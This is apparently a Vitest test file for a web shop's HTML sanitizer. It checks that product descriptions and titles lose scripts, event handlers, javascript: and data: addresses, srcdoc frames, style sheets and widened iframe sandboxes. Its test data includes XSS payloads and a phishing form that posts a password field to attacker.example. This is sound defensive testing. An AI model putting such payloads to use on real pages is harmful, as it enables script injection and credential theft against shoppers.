// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { cleanDescription, FRAME_SANDBOX, sanitizeDescription, sanitizeTitle } from './sanitize';

/**
 * Reads a result back into a detached div, so that tests can ask for single attributes and styles
 * instead of depending on how the whole string is written.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

// Only applyDisplayRules runs for these cases; DOMPurify takes no part, so what they expect comes
// from the display rules alone.
describe('cleanDescription', () => {
  it('removes script elements with their content and keeps the text around them', () => {
    const out = cleanDescription('<p>پیش<script>alert(1)</script>پس</p>');
    expect(out).toBe('<p>پیشپس</p>');
  });

  it('gives an image its lazy address, drops its size and leaves only the img-responsive class', () => {
    const img = parse(
      cleanDescription('<img src="a.png" data-lazy-src="b.png" width="600" height="400" class="wp-image big">'),
    ).querySelector('img')!;
    // The lazy address is copied, not moved, so both attributes end up with b.png.
    expect(img.getAttribute('src')).toBe('b.png');
    expect(img.getAttribute('data-lazy-src')).toBe('b.png');
    // The size attributes go only after they have been turned into an aspect-ratio, which is why
    // the same picture also gains a style.
    expect(img.hasAttribute('width')).toBe(false);
    expect(img.hasAttribute('height')).toBe(false);
    expect(img.getAttribute('class')).toBe('img-responsive');
  });

  // The last column is the whole style attribute, null when there is none. A missing width reads
  // as Number(null), which is 0, and "auto" reads as NaN; both fail the "> 0" test, so no ratio is
  // written. With 3 by 4 and "border: 0", the ratio comes first, then a space and the shop's
  // style, so a later declaration of the shop's own can override it.
  it.each([
    ['its size', '<img src="a.png" width="600" height="400">', 'aspect-ratio: auto 600 / 400;'],
    [
      'its size before its own style',
      '<img src="a.png" width="3" height="4" style="border: 0">',
      'aspect-ratio: auto 3 / 4; border: 0',
    ],
    ['no size', '<img src="a.png">', null],
    ['a size that is no number', '<img src="a.png" width="auto" height="400">', null],
    ['a size of nothing', '<img src="a.png" width="0" height="400">', null],
  ])('holds a picture with %s to its shape until it loads', (_case, html, style) => {
    expect(parse(cleanDescription(html)).querySelector('img')!.getAttribute('style')).toBe(style);
  });

  it('keeps the src of an image without a lazy address', () => {
    const img = parse(cleanDescription('<img src="a.png">')).querySelector('img')!;
    expect(img.getAttribute('src')).toBe('a.png');
    expect(img.className).toBe('img-responsive');
  });

  it.each([
    ['a link with another target', '<a href="https://x.test/" target="_self">x</a>'],
    ['a link without a target', '<a href="https://x.test/">x</a>'],
  ])('%s opens in a new window', (_name, html) => {
    expect(parse(cleanDescription(html)).querySelector('a')!.getAttribute('target')).toBe('_blank');
  });

  it('gives an iframe the full width and 360px height and keeps its other declarations', () => {
    const frame = parse(
      cleanDescription('<iframe src="https://v.test/e" style="height: 100px; border: 2px solid red;"></iframe>'),
    ).querySelector('iframe')!;
    // The rule sets two properties on the parsed style rather than replacing the attribute: 100px
    // gives way to 360px, while the border, which the rule never touches, survives.
    expect(frame.style.height).toBe('360px');
    expect(frame.style.width).toBe('100%');
    expect(frame.style.border).toBe('2px solid red');
  });

  it('sizes a video like an iframe and stops audio from playing by itself', () => {
    const box = parse(
      cleanDescription('<video src="v.mp4"></video><audio src="a.mp3" autoplay style="color: red"></audio>'),
    );
    const video = box.querySelector('video')!;
    // Comparing one object shows every style that differs in a single failure, not just the first.
    expect({ videoStyleWidth: video.style.width, videoStyleHeight: video.style.height }).toEqual({
      videoStyleWidth: '100%',
      videoStyleHeight: '360px',
    });
    const audio = box.querySelector('audio')!;
    expect(audio.hasAttribute('autoplay')).toBe(false);
    expect({
      audioStyleVisibility: audio.style.visibility,
      audioStyleWidth: audio.style.width,
      audioStyleColor: audio.style.color,
    }).toEqual({ audioStyleVisibility: 'visible', audioStyleWidth: '100%', audioStyleColor: 'red' });
  });

  it('leaves elements that no rule names as they are', () => {
    // Compared as an exact string, because parsing and serialising must add nothing to markup
    // without a rule, its class included.
    expect(cleanDescription('<p class="lead">متن <b>پررنگ</b></p>')).toBe('<p class="lead">متن <b>پررنگ</b></p>');
  });
});

// Here the display rules run first and DOMPurify then works in place on the same box. The purifier
// is kept at module level, so these cases share one unless the inert frame has to be made again.
describe('sanitizeDescription', () => {
  it('drops event handlers and javascript: addresses that survive the cleaning', () => {
    const box = parse(
      sanitizeDescription(
        '<img src="x.png" onerror="alert(1)"><a href="javascript:alert(1)">x</a><div onclick="alert(2)">y</div>',
      ),
    );
    expect(box.querySelector('img')!.hasAttribute('onerror')).toBe(false);
    expect(box.querySelector('a')!.hasAttribute('href')).toBe(false);
    expect(box.querySelector('div')!.hasAttribute('onclick')).toBe(false);
  });

  it('keeps iframes with their style and allowfullscreen, video, audio and images', () => {
    const box = parse(
      sanitizeDescription(
        '<iframe src="https://v.test/embed/1" allowfullscreen style="border: 0"></iframe>' +
          '<video controls src="https://v.test/a.mp4"></video><audio controls src="https://v.test/a.mp3"></audio>' +
          '<img src="https://v.test/a.png" data-lazy-src="https://v.test/b.png">',
      ),
    );
    // DOMPurify drops iframes by default; the frame and its allowfullscreen survive only through
    // ADD_TAGS and ADD_ATTR.
    const frame = box.querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://v.test/embed/1');
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    expect({ frameStyleWidth: frame.style.width, frameStyleHeight: frame.style.height }).toEqual({
      frameStyleWidth: '100%',
      frameStyleHeight: '360px',
    });
    expect(box.querySelector('video')).not.toBeNull();
    expect(box.querySelector('audio')).not.toBeNull();
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://v.test/b.png');
  });

  it.each([
    ['javascript:', 'javascript:alert(1)', null],
    ['data:', 'data:text/html,<script>alert(1)</script>', null],
    ['protocol-relative', '//v.test/embed', 'https://v.test/embed'],
    ['http', 'http://v.test/embed', 'http://v.test/embed'],
  ])('limits a %s iframe address to the web', (_name, src, expected) => {
    const frame = parse(sanitizeDescription(`<iframe src="${src}"></iframe>`)).querySelector('iframe');
    // Null covers both a frame without a src and no frame at all.
    expect(frame?.getAttribute('src') ?? null).toBe(expected);
  });

  it.each([
    ['a plain frame', '<iframe src="https://v.test/embed"></iframe>'],
    [
      'a frame that asks for the app origin',
      '<iframe src="/about" sandbox="allow-scripts allow-same-origin"></iframe>',
    ],
    ['a frame with an empty sandbox', '<iframe src="https://v.test/e" sandbox=""></iframe>'],
  ])('sandboxes %s: scripts run, the app origin is never given', (_name, html) => {
    // FORBID_ATTR first takes away the sandbox the markup brought, then the hook writes the app's
    // own, so the result is the same whether the shop gave none, a wider one or an empty one.
    const frame = parse(sanitizeDescription(html)).querySelector('iframe')!;
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    // The equality above would still pass if the constant itself were widened; these two lines pin
    // its content.
    expect(FRAME_SANDBOX).not.toContain('allow-same-origin');
    expect(FRAME_SANDBOX).not.toContain('escape-sandbox');
  });

  it('drops a form, which would send what the shopper types to any site and take the app away; its words stay', () => {
    const box = parse(
      sanitizeDescription(
        '<form action="https://attacker.example/take" method="post"><label>رمز عبور<input type="password"></label>' +
          '<button>ادامه</button></form>',
      ),
    );
    expect(box.querySelector('form')).toBeNull();
    expect(box.innerHTML).not.toContain('attacker.example');
    // The form's tag goes but its children stay, so the label's and the button's words run
    // together with nothing between them.
    expect(box.textContent).toBe('رمز عبورادامه');
  });

  it('drops a srcdoc frame document, which would share the app origin', () => {
    const frame = parse(
      sanitizeDescription('<iframe srcdoc="<script>parent.document.body.remove()</script>"></iframe>'),
    ).querySelector('iframe');
    expect(frame?.hasAttribute('srcdoc') ?? false).toBe(false);
  });

  it('lets a frame ask for media features only', () => {
    const frame = parse(
      sanitizeDescription(
        '<iframe src="https://v.test/e" allow="autoplay; camera; encrypted-media; microphone *; fullscreen"></iframe>',
      ),
    ).querySelector('iframe')!;
    // Each directive is judged by its first word, so "microphone *" is looked up as "microphone"
    // and dropped. The three that remain keep their order and are joined again with "; ".
    expect(frame.getAttribute('allow')).toBe('autoplay; encrypted-media; fullscreen');
    const bare = parse(sanitizeDescription('<iframe src="https://v.test/e" allow="geolocation"></iframe>'));
    // When no feature is left the attribute is removed, not written empty.
    expect(bare.querySelector('iframe')!.hasAttribute('allow')).toBe(false);
  });

  it.each([
    ['a style element', '<style>ion-header { display: none }</style><p>متن</p>'],
    ['a style inside svg', '<svg><style>* { display: none }</style></svg><p>متن</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://x.test/a.css"><p>متن</p>'],
    ['a base address', '<base href="https://x.test/"><p>متن</p>'],
  ])('drops %s and keeps the text', (_name, html) => {
    const box = parse(sanitizeDescription(html));
    expect(box.querySelector('style, link, base')).toBeNull();
    expect(box.querySelector('p')!.textContent).toBe('متن');
  });

  it('gives every link that opens a new window rel="noopener noreferrer"', () => {
    // The display rules set the target before purifying, and ADD_ATTR lets it through. The hook
    // writes rel only on elements that still have a target, so losing either step would leave
    // rel="opener" in place.
    const link = parse(sanitizeDescription('<a href="https://x.test/" rel="opener">x</a>')).querySelector('a')!;
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps shop ids from shadowing the page fields', () => {
    const input = parse(sanitizeDescription('<p id="selectedVariations">x</p>')).querySelector('p')!;
    // Only the difference is checked; the prefix itself is DOMPurify's choice.
    expect(input.id).not.toBe('selectedVariations');
  });

  // Unlike a title, a description is not converted to text: 42 gives nothing, not "42".
  it.each([[undefined], [null], [42], ['']])('gives the empty text for %s', (value) => {
    expect(sanitizeDescription(value)).toBe('');
  });
});

describe('sanitizeTitle', () => {
  it('keeps the small print of the network shop suffix', () => {
    const title = 'کفش - <small style="font-size: 10px;">فروشگاه دو</small>';
    // The suffix stays markup only while its style, with spaces collapsed and in lower case, is
    // exactly the small-print one and is its sole attribute.
    expect(sanitizeTitle(title)).toBe(title);
  });

  // Bold text loses its tag and keeps its words, while a script loses both. The small element with
  // another style passes DOMPurify and is turned into a text node afterwards. The entity is
  // decoded on parsing and escaped again on output, so it comes back unchanged.
  it.each([
    ['a script', 'کفش<script>alert(1)</script>', 'کفش'],
    ['an image with a handler', 'کفش<img src=x onerror="alert(1)">', 'کفش'],
    ['bold text', '<b>کفش</b>', 'کفش'],
    ['a small element with another style', '<small style="position: fixed">x</small>', 'x'],
    ['an entity', 'Tom &amp; Jerry', 'Tom &amp; Jerry'],
  ])('turns %s into text', (_name, html, expected) => {
    expect(sanitizeTitle(html)).toBe(expected);
  });

  it('keeps the small print but not its handlers or inner markup', () => {
    // Order matters here: DOMPurify removes onclick and unwraps the bold text first, so the later
    // check finds one attribute and no child element. Checked before that, the element would have
    // been reduced to its text.
    expect(sanitizeTitle('<small style="font-size: 10px;" onclick="alert(1)"><b>x</b></small>')).toBe(
      '<small style="font-size: 10px;">x</small>',
    );
  });

  // Without the early return, String() would show the words "undefined" and "null" as titles.
  it.each([[undefined], [null]])('gives the empty text for %s', (value) => {
    expect(sanitizeTitle(value)).toBe('');
  });
});
